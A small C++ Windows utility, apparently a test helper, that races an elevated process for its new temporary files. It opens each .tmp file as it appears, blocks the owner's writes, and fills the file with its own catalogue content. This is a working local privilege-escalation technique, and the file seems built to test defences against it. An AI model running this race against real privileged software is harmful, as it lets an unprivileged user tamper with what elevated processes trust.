// Plays a program of the user that hands the elevated one its own catalogue: it watches a folder for
// temporary files that were not there when it started, opens each new one for writing (so the owner's
// own write of it fails), writes its catalogue into it and keeps it open until the stop flag appears
// (or 200 s pass). Prints "swapped NAME" for each file it took.
//
//   catalogue_swap.exe FOLDER STOP_FLAG CATALOGUE_FILE
#include <windows.h>

#include <cstdio>
#include <set>
#include <string>
#include <vector>

namespace {

std::set<std::wstring> TempFiles(const std::wstring& folder) {
  std::set<std::wstring> names;
  WIN32_FIND_DATAW entry{};
  HANDLE listing = ::FindFirstFileW((folder + L"\\*.tmp").c_str(), &entry);
  if (listing == INVALID_HANDLE_VALUE) return names;
  do {
    names.insert(entry.cFileName);
  } while (::FindNextFileW(listing, &entry));
  ::FindClose(listing);
  return names;
}

std::string ReadAll(const wchar_t* path) {
  std::string text;
  FILE* in = _wfopen(path, L"rb");
  if (in == nullptr) return text;
  char piece[4096];
  for (size_t got; (got = std::fread(piece, 1, sizeof(piece), in)) > 0;) text.append(piece, got);
  std::fclose(in);
  return text;
}

}  // namespace

int wmain(int argc, wchar_t** argv) {
  if (argc < 4) return 2;
  const std::wstring folder = argv[1];
  const std::string catalogue = ReadAll(argv[3]);
  std::set<std::wstring> seen = TempFiles(folder);
  std::vector<HANDLE> held;
  std::printf("watching\n");
  std::fflush(stdout);
  const DWORD start = ::GetTickCount();
  while (::GetFileAttributesW(argv[2]) == INVALID_FILE_ATTRIBUTES && ::GetTickCount() - start < 200000) {
    for (const std::wstring& name : TempFiles(folder)) {
      if (!seen.insert(name).second) continue;
      HANDLE file = ::CreateFileW((folder + L"\\" + name).c_str(), GENERIC_READ | GENERIC_WRITE,
                                  FILE_SHARE_READ | FILE_SHARE_DELETE, nullptr, OPEN_EXISTING, FILE_ATTRIBUTE_NORMAL,
                                  nullptr);
      if (file == INVALID_HANDLE_VALUE) continue;
      DWORD written = 0;
      ::WriteFile(file, catalogue.data(), static_cast<DWORD>(catalogue.size()), &written, nullptr);
      held.push_back(file);
      std::printf("swapped %ls\n", name.c_str());
      std::fflush(stdout);
    }
    ::Sleep(1);
  }
  for (HANDLE file : held) ::CloseHandle(file);
  return 0;
}
